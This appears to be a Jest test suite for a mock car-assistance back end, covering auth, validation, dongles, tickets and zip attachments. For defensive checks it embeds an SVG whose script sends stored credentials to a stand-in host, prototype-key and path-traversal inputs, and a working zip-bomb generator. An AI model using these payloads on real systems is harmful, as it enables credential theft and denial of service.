/** @jest-environment node */
// The stand-in's back end: the protected operations, the body checks, and the records of vehicles, contracts and tickets.
import { zipSync } from 'fflate';
import zlib from 'node:zlib';

import { storedZip } from '../../src/repository/storedZip';
import { call, postJson, base, JSON_HEADERS, signIn, demoToken, api, apiJson, withStandIn, standInPeakMemory } from './standIn';

withStandIn();

describe('protected operations', () => {
  // A null token stands for a request without one, so a missing and an unknown token must get the
  // same answer.
  it.each([
    ['no token', null],
    ['an unknown token', 'not-a-token'],
  ])('answers 401 with a ModelError for %s', async (_label, token) => {
    const r = await api('/user', token);
    expect(r.status).toBe(401);
    expect(r.json()).toMatchObject({ code: 401, key: 'unauthorized', message: expect.any(String), requestID: expect.any(String) });
  });

  it('gives the demo user their profile and vehicles', async () => {
    const token = await demoToken();
    const profile = (await api('/user', token)).json() as { user: { emailAddress: string }; billingProfiles: unknown[] };
    expect(profile.user.emailAddress).toBe('demo@velmo.ro');
    expect(profile.billingProfiles).toHaveLength(2);
    const cars = (await api('/cars?contractStatus=ACTIVE&contractStatus=INACTIVE', token)).json() as {
      contracts: { status: string }[];
    }[];
    // The filter applies to the contracts and is sent as a repeated key, one value each time. No
    // EXPIRED contract may show up under the listed vehicles.
    expect(cars).toHaveLength(4);
    expect(cars.flatMap((c) => c.contracts.map((k) => k.status))).not.toContain('EXPIRED');
  });

  // Only the requests still in status NEW can be cancelled here; open and closed tickets answer
  // 409.
  it.each([
    ['a new request nobody took up', 'tkt_ac_1002', 204],
    ['a new request without any action yet', 'tkt_tr_1003', 204],
    ['an open ticket', 'tkt_rn_1005', 409],
    ['a closed ticket', 'tkt_rs_0934', 409],
  ])('cancels %s (%s) with %i', async (_label, id, status) => {
    const token = await demoToken();
    expect((await api(`/assistance/tickets/${id}`, token, { method: 'DELETE' })).status).toBe(status);
    // Asks for all three statuses, so a ticket missing from the list is really gone and not just
    // filtered out. After 204 it must be absent, after 409 still present.
    const left = (await api('/assistance/tickets?provider=Velmo&statuses=NEW&statuses=OPEN&statuses=CLOSED', token)).json() as { id: string }[];
    expect(left.some((t) => t.id === id)).toBe(status !== 204);
  });

  // These names exist on any plain JavaScript object, so a bare lookup by key would find
  // something: `({})['constructor']['name']` is the string 'Object'. The answer must be 200 with
  // an empty list, as for a place that does not exist. toMatchObject compares array lengths, so an
  // empty expected list accepts no entries.
  it.each([
    ['counties?country=constructor', { counties: [] }],
    ['counties?country=__proto__', { counties: [] }],
    ['cities?country=constructor&county=name', { cities: [] }],
    ['cities?country=__proto__&county=hasOwnProperty', { cities: [] }],
    ['cities?country=Romania&county=constructor', { cities: [] }],
  ])('answers %s as an unknown place, not one the object inherits', async (query, expected) => {
    const r = await api(`/settings/provider/velmo/${query}`, await demoToken());
    expect(r.status).toBe(200);
    expect(r.json()).toMatchObject(expected);
  });

  it('serves an uploaded SVG inert: its type never guessed, as a page sandboxed without script', async () => {
    const car = { make: 'Dacia', model: 'Duster', year: '2020', vin: 'UU1DJF00X61234568', registration: 'IS 12 ABC', weight: '1300', fuelType: 'Diesel', vehicleType: 'PASSENGER_CAR', odometer: 51000 };
    const svg = '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//x/"+sessionStorage.velmo_credentials)</script></svg>';
    // The multipart body is written by hand, so the line breaks must be CRLF, a blank line must
    // part headers from content, and the boundary must match the one in the header.
    const created = await api('/cars', await demoToken(), {
      method: 'POST',
      headers: { 'content-type': 'multipart/form-data; boundary=XyZ' },
      body:
        `--XyZ\r\nContent-Disposition: form-data; name="car"\r\nContent-Type: application/json\r\n\r\n${JSON.stringify(car)}\r\n` +
        `--XyZ\r\nContent-Disposition: form-data; name="picture"; filename="masina.svg"\r\nContent-Type: image/svg+xml\r\n\r\n${svg}\r\n--XyZ--\r\n`,
    });
    expect(created.status).toBe(200);
    const picture = await call((created.json() as { car: { picture: string } }).car.picture);
    expect(picture.status).toBe(200);
    expect(picture.headers['x-content-type-options']).toBe('nosniff');
    // The pattern wants a semicolon right after `sandbox`, so a policy with an exception such as
    // `allow-scripts` would fail here.
    expect(picture.headers['content-security-policy']).toMatch(/^sandbox;.*default-src 'none'/);
  });

  // A list is sent by repeating the key, as in `statuses=NEW&statuses=OPEN`; one value with a
  // comma is not split but refused.
  it('refuses comma-joined list queries', async () => {
    expect((await api('/assistance/tickets?provider=Velmo&statuses=NEW,OPEN', await demoToken())).status).toBe(400);
  });
});

describe('request bodies that break the contract', () => {
  // The valid request that the cases below each spoil in one place. Coordinates are sent as
  // strings, while the answered ticket holds them as numbers: '46.5' comes back as 46.5.
  const roadside = {
    carID: 'car_5b1e8a20',
    incidentDetails: { latitude: '46.5', longitude: '23.0', incidentType: 'TYRE_ISSUES', ticketInputKind: 'ROADSIDE_ASSISTANCE' },
    provider: 'Velmo',
  };

  it('accepts a well-formed roadside request and answers the new ticket', async () => {
    const r = await apiJson('/assistance/tickets/roadside', await demoToken(), roadside);
    expect(r.status).toBe(200);
    expect(r.json()).toMatchObject({ kind: 'ROADSIDE_ASSISTANCE', status: 'NEW', details: { latitude: 46.5, longitude: 23 } });
  });

  // The third value is the text the error message must contain, so the 400 is shown to come from
  // the intended fault. In the last case carID is still there and `carId` is an extra key, which
  // must be refused and not ignored.
  it.each([
    ['coordinates as numbers', { ...roadside, incidentDetails: { ...roadside.incidentDetails, latitude: 46.5 } }, 'incidentDetails.latitude'],
    ['a missing provider', { carID: roadside.carID, incidentDetails: roadside.incidentDetails }, 'provider'],
    ['an unknown incident type', { ...roadside, incidentDetails: { ...roadside.incidentDetails, incidentType: 'TIRE_ISSUES' } }, 'incidentType'],
    ['a misspelt key', { ...roadside, carId: 'x' }, 'carId'],
  ])('answers 400 with a ModelError for %s', async (_label, body, mentioned) => {
    const r = await apiJson('/assistance/tickets/roadside', await demoToken(), body);
    expect(r.status).toBe(400);
    const error = r.json() as { code: number; message: string; timestamp: string };
    expect(error.code).toBe(400);
    expect(error.message).toContain(mentioned);
    // Date.parse gives NaN for text it can't read, so this checks that the timestamp is a usable
    // date.
    expect(Date.parse(error.timestamp)).not.toBeNaN();
  });

  // Both calls send the same address, so the null company alone explains the first 400.
  it('refuses a company sent as null where the key must be left out', async () => {
    const address = { country: 'Romania', county: 'Cluj', city: 'Cluj-Napoca', zipCode: '400001', address: 'Str. X 1', addressType: 1 };
    const token = await demoToken();
    expect((await apiJson('/user/billingProfiles', token, { address, company: null })).status).toBe(400);
    expect((await apiJson('/user/billingProfiles', token, { address })).status).toBe(201);
  });

  // City and county are checked against the known places with exact spelling: Brașov is not in the
  // county Cluj, and 'cluj' does not match 'Cluj'. The same rule must hold on three routes:
  // creating a profile, changing one, and registering a user.
  it.each([
    ['a city of another county', { county: 'Cluj', city: 'Brașov' }, 'address.city'],
    ['a county spelled otherwise', { county: 'cluj', city: 'Cluj-Napoca' }, 'address.county'],
  ])('refuses a billing address with %s, on create and on change', async (_label, place, mentioned) => {
    const address = { country: 'Romania', ...place, zipCode: '400001', address: 'Str. X 1', addressType: 1 };
    const token = await demoToken();
    const created = await apiJson('/user/billingProfiles', token, { address });
    expect([created.status, (created.json() as { key: string; message: string }).key]).toEqual([400, 'invalid_address']);
    expect((created.json() as { message: string }).message).toContain(mentioned);
    const changed = await api('/user/billingProfiles/bil_3c81f0a2', token, { method: 'PATCH', headers: JSON_HEADERS, body: JSON.stringify({ address }) });
    expect(changed.status).toBe(400);

    // Registration needs a signed-in user who has no profile yet. Both cases use the same e-mail
    // address and both expect 404 before the valid registration, so the second relies on not
    // seeing the user the first one stored.
    const newUser = ((await signIn('nou@velmo.ro')).json() as { access_token: string }).access_token;
    const user = { firstName: 'Ana', lastName: 'Pop', emailAddress: 'nou@velmo.ro', phoneNumber: '0722' };
    // Builds one JSON part that ends in CRLF, so parts can be joined directly; the closing
    // `--XyZ--` is added once, by `post`.
    const part = (name: string, value: unknown) =>
      `--XyZ\r\nContent-Disposition: form-data; name="${name}"\r\nContent-Type: application/json\r\n\r\n${JSON.stringify(value)}\r\n`;
    const post = (billing: unknown) =>
      api('/user', newUser, {
        method: 'POST',
        headers: { 'content-type': 'multipart/form-data; boundary=XyZ' },
        body: `${part('user', user)}${part('billingDetails', billing)}--XyZ--\r\n`,
      });
    expect((await post({ address })).status).toBe(400);
    // A refused billing address must leave no half-registered user behind: the profile is still
    // unknown. The valid call after it succeeds for the same user, so the refusal does not block a
    // second try.
    expect((await api('/user', newUser)).status).toBe(404);
    expect((await post({ address: { ...address, county: 'Cluj', city: 'Turda' } })).status).toBe(200);
  });

  it('needs the JSON content type on the multipart JSON part', async () => {
    const car = { make: 'Dacia', model: 'Duster', year: '2020', vin: 'UU1DJF00X61234567', registration: 'IS 11 ABC', weight: '1300', fuelType: 'Diesel', vehicleType: 'PASSENGER_CAR', odometer: 51000 };
    const token = await demoToken();
    // The header text passed in must end with its own CRLF, because the template adds only the
    // blank line that closes the headers. An empty string thus gives a well-formed part without a
    // content type, which answers 415; a charset parameter after the type does no harm.
    const send = (partHeaders: string) =>
      api('/cars', token, {
        method: 'POST',
        headers: { 'content-type': 'multipart/form-data; boundary=XyZ' },
        body: `--XyZ\r\nContent-Disposition: form-data; name="car"\r\n${partHeaders}\r\n${JSON.stringify(car)}\r\n--XyZ--\r\n`,
      });
    expect((await send('')).status).toBe(415);
    const ok = await send('Content-Type: application/json; charset=utf-8\r\n');
    expect(ok.status).toBe(200);
    // The odometer goes out as the number 51000 and comes back as the string '51000'.
    expect(ok.json()).toMatchObject({ car: { registration: 'IS 11 ABC', odometer: '51000' }, contracts: [] });
  });
});

describe('dongles', () => {
  // At the start of a test the Tucson has no dongle, and the Golf holds the serial VLMD-2K4-88031.
  const TUCSON = 'car_7c2e51d8';
  const GOLF = 'car_a9c3d714';
  const link = (token: string, carId: string, reference: string) =>
    api(`/cars/${carId}/connectedcar`, token, { method: 'PATCH', headers: JSON_HEADERS, body: JSON.stringify({ reference }) });
  const disconnect = (token: string, carId: string) => api(`/cars/${carId}/connectedcar?provider=Velmo`, token, { method: 'DELETE' });

  // The last serial has outer spaces and small letters and is still accepted, so the comparison
  // must not depend on either.
  it.each([
    ['an unknown serial', 'VLMD-0000-00000', 404],
    ['the serial of another vehicle', 'VLMD-2K4-88031', 409],
    ['a free serial, however it is spaced and cased', '  vlmd-3k7-10442 ', 204],
  ])('answers %s with %i', async (_label, reference, status) => {
    expect((await link(await demoToken(), TUCSON, reference)).status).toBe(status);
  });

  it('keeps a linked dongle without data until the test call delivers it', async () => {
    const token = await demoToken();
    await link(token, TUCSON, 'VLMD-3K7-10443');
    const linked = (await api(`/cars/${TUCSON}`, token)).json() as { car: { connectedCarReference: string }; connectedCar: unknown };
    // Linking stores the serial but brings no data: connectedCar stays null, the device reports
    // not connected, and the last location answers 204, meaning no content and not an error.
    expect([linked.car.connectedCarReference, linked.connectedCar]).toEqual(['VLMD-3K7-10443', null]);
    expect(((await api(`/cars/${TUCSON}/device`, token)).json() as { connected: boolean }).connected).toBe(false);
    expect((await api(`/cars/${TUCSON}/lastKnownLocation`, token)).status).toBe(204);

    // This test call stands for the dongle's first report. After it the same vehicle shows fuel
    // data and counts as connected.
    expect((await postJson(`${base}/__admin/dongle-data`, { carId: TUCSON })).status).toBe(200);
    expect(((await api(`/cars/${TUCSON}`, token)).json() as { connectedCar: { fuelPercent: number } }).connectedCar.fuelPercent).toBe(64);
    expect(((await api(`/cars/${TUCSON}/device`, token)).json() as { connected: boolean }).connected).toBe(true);
    expect((await postJson(`${base}/__admin/dongle-data`, { carId: 'car_5b1e8a20' })).status).toBe(404);
  });

  // The second disconnect answers 404 because nothing is linked any more. The serial then goes to
  // the Tucson with 204, where the cases above got 409 while the Golf held it.
  it('frees the serial of a disconnected dongle for another vehicle', async () => {
    const token = await demoToken();
    expect((await disconnect(token, GOLF)).status).toBe(204);
    expect((await api(`/cars/${GOLF}/device`, token)).status).toBe(404);
    expect((await disconnect(token, GOLF)).status).toBe(404);
    expect((await link(token, TUCSON, 'VLMD-2K4-88031')).status).toBe(204);
  });
});

describe('connected-car trips', () => {
  const GOLF = 'car_a9c3d714';
  const DAY_MS = 86_400_000;
  // Asks for at most five trips, skipping `offset` of them. toISOString always gives UTC with a
  // final Z, so the times can stand in the query without escaping.
  const journeys = (token: string, start: number, end: number, offset = 0) =>
    api(`/cars/${GOLF}/journeys?startTime=${new Date(start).toISOString()}&endTime=${new Date(end).toISOString()}&limit=5&offset=${offset}`, token);

  it('places the trips in the days before the start day, times of day kept, details alike', async () => {
    const token = await demoToken();
    const { today } = (await call(`${base}/__admin/today`)).json() as { today: string };
    const day = Date.parse(today);
    // Runs from the start of the day a week ago to the last millisecond of today.
    const week = [day - 7 * DAY_MS, day + DAY_MS - 1] as const;
    const first = (await journeys(token, ...week)).json() as { ID: string; startTime: string }[];
    const second = (await journeys(token, ...week, 5)).json() as { ID: string }[];
    // Six trips fall in the week: a full page of five, then one at offset 5.
    expect([first.length, second.length]).toEqual([5, 1]);
    // Yesterday at 07:45 UTC: one day back from the start of today, then 7 * 60 + 45 = 465 minutes
    // forward. The details call below must give the same start, so list and details have to shift
    // the dates alike.
    expect(first[0]?.startTime).toBe(new Date(day - DAY_MS + (7 * 60 + 45) * 60_000).toISOString());
    const details = (await api(`/cars/${GOLF}/journeys/${first[0]?.ID ?? ''}`, token)).json() as { startTime: string };
    expect(details.startTime).toBe(first[0]?.startTime);
    // The window ends one millisecond before the day eight days ago begins, and no trip may fall
    // in it. An empty range answers an empty list.
    expect(((await journeys(token, day - 15 * DAY_MS, day - 8 * DAY_MS - 1)).json() as unknown[]).length).toBe(0);
  });
});

describe('contract imports and ticket statuses', () => {
  it('answers a plate of an unknown result with that result', async () => {
    const token = await demoToken();
    const answer = await api('/contracts/imports', token, {
      method: 'PUT',
      headers: JSON_HEADERS,
      body: JSON.stringify({ providerUserIdentifier: 'demo@velmo.ro', providerReference: 'B500VLM', provider: 'Velmo' }),
    });
    expect((answer.json() as { result: string }).result).toBe('UNDER_REVIEW');
  });

  it('moves a ticket to another status by the test call, and refuses an unknown status', async () => {
    const token = await demoToken();
    expect((await postJson(`${base}/__admin/ticket-status`, { ticketId: 'tkt_dg_1004', status: 'CLOSED' })).status).toBe(200);
    // CLOSED is left out of this filter, so the moved ticket has to vanish from the list. The two
    // calls after it tell the errors apart: an unknown status is 400, an unknown ticket 404.
    const open = (await api('/assistance/tickets?provider=Velmo&statuses=NEW&statuses=OPEN', token)).json() as { id: string }[];
    expect(open.map((t) => t.id)).not.toContain('tkt_dg_1004');
    expect((await postJson(`${base}/__admin/ticket-status`, { ticketId: 'tkt_dg_1004', status: 'DONE' })).status).toBe(400);
    expect((await postJson(`${base}/__admin/ticket-status`, { ticketId: 'tkt_none', status: 'OPEN' })).status).toBe(404);
  });
});

describe('contract import by code', () => {
  // The server does not tidy the code, so the app has to trim it and turn it into capitals before
  // sending.
  it('takes the code exactly as the app sends it, trimmed and in capitals', async () => {
    const token = await demoToken();
    const started = await api('/contracts/imports', token, {
      method: 'PUT',
      headers: JSON_HEADERS,
      body: JSON.stringify({ providerUserIdentifier: 'demo@velmo.ro', providerReference: 'CJ 07 VLM', provider: 'Velmo' }),
    });
    const { contractImportRequestID: id, result, verificationReceiverHint } = started.json() as Record<string, string>;
    expect([result, verificationReceiverHint]).toEqual(['CODE_VERIFICATION_REQUIRED', '+40 7** *** 456']);
    const verify = async (code: string) => (await api(`/contracts/imports/${id}/verify?code=${encodeURIComponent(code)}`, token, { method: 'PUT' })).status;
    // The array's awaits run one after the other, so the right code comes last: small letters
    // fail, a leading space fails, and two failed tries do not use up the import request.
    expect([await verify('vlm123'), await verify(' VLM123'), await verify('VLM123')]).toEqual([400, 400, 204]);
  });
});

describe('request log', () => {
  it('keeps the fields of a multipart update in the order they were sent', async () => {
    const token = await demoToken();
    // Pairs in an array, not an object, because order and exact text are what is compared; the
    // values are all strings, as form fields carry them.
    const fields = [['make', 'Dacia'], ['model', 'Logan'], ['vin', 'UU14SDAG0K1234567'], ['registration', 'B123ABC'], ['year', '2019'], ['weight', '1165'], ['odometer', '90210'], ['fuelType', 'Gasoline'], ['vehicleType', 'PASSENGER_CAR']];
    const body = fields.map(([name, value]) => `--XyZ\r\nContent-Disposition: form-data; name="${name}"\r\n\r\n${value}\r\n`).join('') + '--XyZ--\r\n';
    // Empties the log first, so the PATCH found below can only be the one this test sends.
    await call(`${base}/__admin/requests`, { method: 'DELETE' });
    const answer = await api('/cars/car_5b1e8a20', token, { method: 'PATCH', headers: { 'content-type': 'multipart/form-data; boundary=XyZ' }, body });
    expect(answer.status).toBe(200);
    const { requests } = (await call(`${base}/__admin/requests`)).json() as { requests: { method: string; parts?: { name: string; value: string }[] }[] };
    const patch = requests.find((r) => r.method === 'PATCH');
    expect(patch?.parts?.map((part) => [part.name, part.value])).toEqual(fields);
  });
});

describe('pre-signed upload', () => {
  it('takes a zip without a token and refuses one that carries a token', async () => {
    const token = await demoToken();
    const { attachmentURL } = (await api('/assistance/tickets/tkt_rs_1001/attachment', token, { method: 'PUT' })).json() as { attachmentURL: string };
    expect(new URL(attachmentURL).searchParams.get('X-Amz-Signature')).toBeTruthy();
    // The smallest valid zip: only the end record, a four-byte signature and 18 zero bytes, with
    // no entries.
    const zip = Buffer.from([0x50, 0x4b, 0x05, 0x06, ...new Array<number>(18).fill(0)]);
    // The address carries its own signature in the query, so a bearer token beside it is refused
    // with 400. The same address must still work afterwards without the token.
    const put = (headers: Record<string, string>) => call(attachmentURL, { method: 'PUT', headers: { 'content-type': 'application/zip', ...headers }, body: zip });
    expect((await put({ authorization: `Bearer ${token}` })).status).toBe(400);
    expect((await put({})).status).toBe(200);
  });
});

describe('ticket comments and attachments', () => {
  type Comment = { comment: string; author: string; attachments: string[] | null };
  // The page links are page numbers as strings, or null where there is no such page.
  type Page = { comments: Comment[]; previousPage: string | null; nextPage: string | null };
  const page = async (id: string, n: number, token: string) =>
    (await api(`/assistance/tickets/${id}/comments?page=${n}&perPage=50`, token)).json() as Page;

  // Only delivers the archive; nothing shows on the ticket until a comment is posted with
  // `attachment: true`. A Buffer is sent as it stands, for archives built elsewhere, while a
  // record of names and bytes is zipped first.
  async function upload(token: string, entries: Record<string, Uint8Array> | Buffer): Promise<void> {
    const { attachmentURL } = (await api('/assistance/tickets/tkt_rs_1001/attachment', token, { method: 'PUT' })).json() as { attachmentURL: string };
    const body = Buffer.isBuffer(entries) ? entries : Buffer.from(zipSync(entries));
    const put = await call(attachmentURL, { method: 'PUT', headers: { 'content-type': 'application/zip' }, body });
    expect(put.status).toBe(200);
  }
  const postWithAttachment = async (token: string) =>
    (await apiJson('/assistance/tickets/tkt_rs_1001/comments', token, { comment: 'Poze', attachment: true })).status;

  /**
   * A zip of well under a megabyte whose one file unpacks to `megabytes` MB of
   * zeros: the same deflated megabyte, flushed to a byte boundary, repeated.
   */
  function zipBomb(megabytes: number): Buffer {
    const zeros = Buffer.alloc(1 << 20);
    // An ordinary finish would mark the last block as final, and a reader would stop after the
    // first megabyte. The sync flush leaves the stream open and ends on a whole byte, so copies
    // can be joined end to end.
    const piece = zlib.deflateRawSync(zeros, { level: 9, finishFlush: zlib.constants.Z_SYNC_FLUSH });
    // A last, empty block of fixed codes ends the stream.
    const data = Buffer.concat([...new Array<Buffer>(megabytes).fill(piece), Buffer.from([0x03, 0x00])]);
    // Carries the checksum from one megabyte into the next, which gives the value for the whole
    // content without ever holding it in memory.
    let crc = 0;
    for (let i = 0; i < megabytes; i++) crc = zlib.crc32(zeros, crc);
    const name = Buffer.from('zeros.txt');
    // The local and the central header share this run of fields at different places, so `at` is
    // the offset of the compression method: 8 in the local header, 10 in the central one. The
    // checksum comes 6 bytes later, after the time and date, which stay zero.
    const sizes = (header: Buffer, at: number) => {
      header.writeUInt16LE(8, at); // deflate
      header.writeUInt32LE(crc >>> 0, at + 6);
      header.writeUInt32LE(data.length, at + 10);
      // The shift turns megabytes into bytes: 512 << 20 is 536,870,912. It works on signed 32-bit
      // numbers, so the count must stay below 2048; 2048 << 20 is negative and the write would
      // throw.
      header.writeUInt32LE(megabytes << 20, at + 14);
      header.writeUInt16LE(name.length, at + 18);
    };
    const local = Buffer.alloc(30);
    local.writeUInt32LE(0x04034b50, 0);
    local.writeUInt16LE(20, 4);
    sizes(local, 8);
    const central = Buffer.alloc(46);
    central.writeUInt32LE(0x02014b50, 0);
    central.writeUInt16LE(20, 4);
    central.writeUInt16LE(20, 6);
    sizes(central, 10);
    // The end record tells a reader where the central directory lies. Its size is 46 + 9 = 55
    // bytes, header and name, and it starts after the local header, the name and the data.
    const end = Buffer.alloc(22);
    end.writeUInt32LE(0x06054b50, 0);
    end.writeUInt16LE(1, 8);
    end.writeUInt16LE(1, 10);
    end.writeUInt32LE(central.length + name.length, 12);
    end.writeUInt32LE(local.length + name.length + data.length, 16);
    // The order must match the offsets written above. The central header's pointer to the local
    // header was left at zero, which is right only because the local header comes first.
    return Buffer.concat([local, name, data, central, name, end]);
  }

  it('pages the comments oldest first, fifty to a page', async () => {
    const token = await demoToken();
    const first = await page('tkt_rn_1005', 1, token);
    const second = await page('tkt_rn_1005', 2, token);
    // The ticket has 56 comments, so page one holds 50 and page two the last 6. The text of the
    // final one ends in (56), which shows that the newest comes last.
    expect([first.comments.length, first.nextPage, second.comments.length, second.nextPage, second.previousPage]).toEqual([50, '2', 6, null, '1']);
    expect(second.comments.at(-1)?.comment).toMatch(/\(56\)$/);
  });

  it('unpacks the uploaded zip into the comment\'s files, each served with its type', async () => {
    const token = await demoToken();
    await upload(token, { '1767000000000.jpg': new Uint8Array([0xff, 0xd8, 0xff]), 'raport.pdf': new TextEncoder().encode('%PDF-1.4') });
    expect((await apiJson('/assistance/tickets/tkt_rs_1001/comments', token, { comment: 'Poze', attachment: true })).status).toBe(201);
    const posted = (await page('tkt_rs_1001', 1, token)).comments.at(-1);
    expect(posted).toMatchObject({ comment: 'Poze', author: 'user' });
    // Takes the file name from the end of the address; the files keep the archive's order.
    expect(posted?.attachments?.map((a) => a.split('/').at(-1))).toEqual(['1767000000000.jpg', 'raport.pdf']);
    const served = await call(posted?.attachments?.[1] ?? '');
    expect([served.status, served.headers['content-type'], served.text]).toEqual([200, 'application/pdf', '%PDF-1.4']);
  });

  it('unpacks the app\'s stored archive: a document of several chunks under a name beyond ASCII', async () => {
    const token = await demoToken();
    // Printable bytes: the served body is read as text.
    const document = Uint8Array.from({ length: (2 << 20) + 5 }, (_, i) => 32 + ((i * 31) % 95));
    // The second file is empty, so an entry without any content has to survive packing and
    // unpacking as well.
    const archive = await storedZip([{ name: 'constatare-amiabilă.pdf', bytes: document }, { name: 'gol.txt', bytes: new Uint8Array() }], new Date());
    await upload(token, Buffer.from(archive));
    expect(await postWithAttachment(token)).toBe(201);
    const attachments = (await page('tkt_rs_1001', 1, token)).comments.at(-1)?.attachments ?? [];
    // The name stands percent-encoded in the address and must decode to the same letters,
    // including the ă.
    expect(attachments.map((a) => decodeURIComponent(a.split('/').at(-1) ?? ''))).toEqual(['constatare-amiabilă.pdf', 'gol.txt']);
    const served = await call(attachments[0] ?? '');
    // The bytes are no real PDF, so the type has to follow from the file name.
    expect([served.status, served.headers['content-type']]).toEqual([200, 'application/pdf']);
    // Compares to a boolean, so a mismatch prints just false and not two texts of 2 MB.
    expect(served.text === new TextDecoder().decode(document)).toBe(true);
  });

  // Entry names must be plain file names: separators of either kind and the names `.` and `..` are
  // refused, and so is an archive of 51 files.
  it.each([
    ['the entry poze/1.jpg', { 'poze/1.jpg': new Uint8Array([1]) }],
    ['the entry poze\\1.jpg', { 'poze\\1.jpg': new Uint8Array([1]) }],
    ['the entry ../1.jpg', { '../1.jpg': new Uint8Array([1]) }],
    ['the entry ..', { '..': new Uint8Array([1]) }],
    ['the entry .', { '.': new Uint8Array([1]) }],
    ['51 entries', Object.fromEntries(Array.from({ length: 51 }, (_, i) => [`${i}.txt`, new Uint8Array([1])]))],
  ])('refuses a zip with %s and posts nothing, then takes the next attachment', async (_name, entries) => {
    const token = await demoToken();
    await upload(token, entries);
    const before = (await page('tkt_rs_1001', 1, token)).comments.length;
    expect(await postWithAttachment(token)).toBe(400);
    // The comment must be refused as a whole, not posted without its files.
    expect((await page('tkt_rs_1001', 1, token)).comments).toHaveLength(before);
    // The refused zip is gone: it does not refuse the next one.
    await upload(token, { 'a..b.pdf': new TextEncoder().encode('%PDF-1.4') });
    // The name 'a..b.pdf' holds two dots but is an ordinary file name, so a check that merely
    // looks for `..` would wrongly refuse it.
    expect(await postWithAttachment(token)).toBe(201);
    expect((await page('tkt_rs_1001', 1, token)).comments.at(-1)?.attachments?.map((a) => a.split('/').at(-1))).toEqual(['a..b.pdf']);
  });

  it('refuses a zip that would unpack to 512 MB without unpacking it', async () => {
    const token = await demoToken();
    const bomb = zipBomb(512);
    expect(bomb.length).toBeLessThan(1 << 20);
    await upload(token, bomb);
    const peakBefore = standInPeakMemory();
    expect(await postWithAttachment(token)).toBe(400);
    const peakAfter = standInPeakMemory();
    // The status alone would not show whether the file was unpacked first, so the rise in peak
    // memory is held under 160 MiB, far less than the 512 MiB of content. Where no figure is
    // available the reading is null and only the status counts.
    if (peakBefore !== null && peakAfter !== null) expect(peakAfter - peakBefore).toBeLessThan(160 * 1024 * 1024);
  });

  it('an agent answers a comment of the user a few seconds later', async () => {
    const token = await demoToken();
    await apiJson('/assistance/tickets/tkt_ac_1002/comments', token, { comment: 'Există parcare?', attachment: false });
    expect((await page('tkt_ac_1002', 1, token)).comments.map((c) => c.author)).toEqual(['user']);
    // Brings the agent's reply at once, so the test need not wait; before this call the page holds
    // the user's comment alone.
    await postJson(`${base}/__admin/tickets/tkt_ac_1002/advance`, { replies: true });
    expect((await page('tkt_ac_1002', 1, token)).comments.map((c) => c.author)).toEqual(['user', 'agent']);
  });
});

describe('tickets that move on', () => {
  type Ticket = { status: string; actions: { actionKind: string; status: string; actionSteps: { status: string }[] }[]; paymentDetails: { payLink: string | null } | null };
  const advance = (id: string, body: object) => postJson(`${base}/__admin/tickets/${id}/advance`, body);
  const ticketOf = async (id: string) => (await api(`/assistance/tickets/${id}`, await demoToken())).json() as Ticket;
  // Sums up a ticket as one string per action, such as 'towing:REQUESTED', so a single comparison
  // covers the number, order and latest step of its actions. An action without steps would read
  // 'towing:undefined'.
  const lastSteps = (t: Ticket) => t.actions.map((a) => `${a.actionKind}:${a.actionSteps.at(-1)?.status}`);

  it('a seeded ticket moves one scripted event per call, and takes a status change given with the call', async () => {
    expect(lastSteps(await ticketOf('tkt_rs_1001'))).toEqual(['towing:REQUIRES_PAYMENT', 'roadside:ON_THE_WAY']);
    // An empty body plays one event of the script, `steps` plays several, and `events` applies
    // changes given in the call itself. The roadside action stays at ON_THE_WAY throughout, so the
    // events played here move only the towing one.
    expect((await advance('tkt_rs_1001', {})).json()).toMatchObject({ applied: 1, remaining: 5 });
    expect(lastSteps(await ticketOf('tkt_rs_1001'))).toEqual(['towing:ON_THE_WAY', 'roadside:ON_THE_WAY']);
    await advance('tkt_rs_1001', { steps: 3 });
    expect(lastSteps(await ticketOf('tkt_rs_1001'))).toEqual(['towing:FINALISED', 'roadside:ON_THE_WAY']);
    await advance('tkt_rs_1001', { events: [{ ticketStatus: 'CLOSED' }] });
    expect((await ticketOf('tkt_rs_1001')).status).toBe('CLOSED');
  });

  it('a ticket created here plays its kind\'s script from its creation: a payment whose link comes later, a second action', async () => {
    const token = await demoToken();
    const created = (
      await apiJson('/assistance/tickets/roadside', token, {
        carID: 'car_5b1e8a20',
        incidentDetails: { latitude: '46.5', longitude: '23.0', incidentType: 'ACCIDENT', ticketInputKind: 'ROADSIDE_ASSISTANCE' },
        provider: 'Velmo',
      })
    ).json() as { id: string };
    expect(lastSteps(await ticketOf(created.id))).toEqual(['towing:REQUESTED']);
    // Advancing by seconds plays what the script has due by then, not a number of events. At this
    // point payment is asked for but payLink is still null, a state the app has to cope with; the
    // next call brings the link and the second action.
    await advance(created.id, { seconds: 100 });
    const asked = await ticketOf(created.id);
    expect([asked.status, lastSteps(asked), asked.paymentDetails?.payLink]).toEqual(['OPEN', ['towing:REQUIRES_PAYMENT'], null]);
    await advance(created.id, { seconds: 120 });
    const later = await ticketOf(created.id);
    expect(later.paymentDetails?.payLink).toMatch(/\/pay\/pay_/);
    expect(lastSteps(later)).toEqual(['towing:REQUIRES_PAYMENT', 'roadside:REQUESTED']);
  });

  // A negative count, an event with an unknown key, and events that are not a list: the ticket
  // exists, so the 400 comes from the body.
  it.each([
    [{ steps: -1 }, 400],
    [{ events: [{ colour: 'red' }] }, 400],
    [{ events: 'CLOSED' }, 400],
  ])('refuses the body %j', async (body, status) => {
    expect((await advance('tkt_rs_1001', body)).status).toBe(status);
  });

  it('knows no ticket it does not have', async () => {
    // The empty body is valid, as shown above, so the 404 is due to the id alone.
    expect((await advance('tkt_none', {})).status).toBe(404);
  });
});
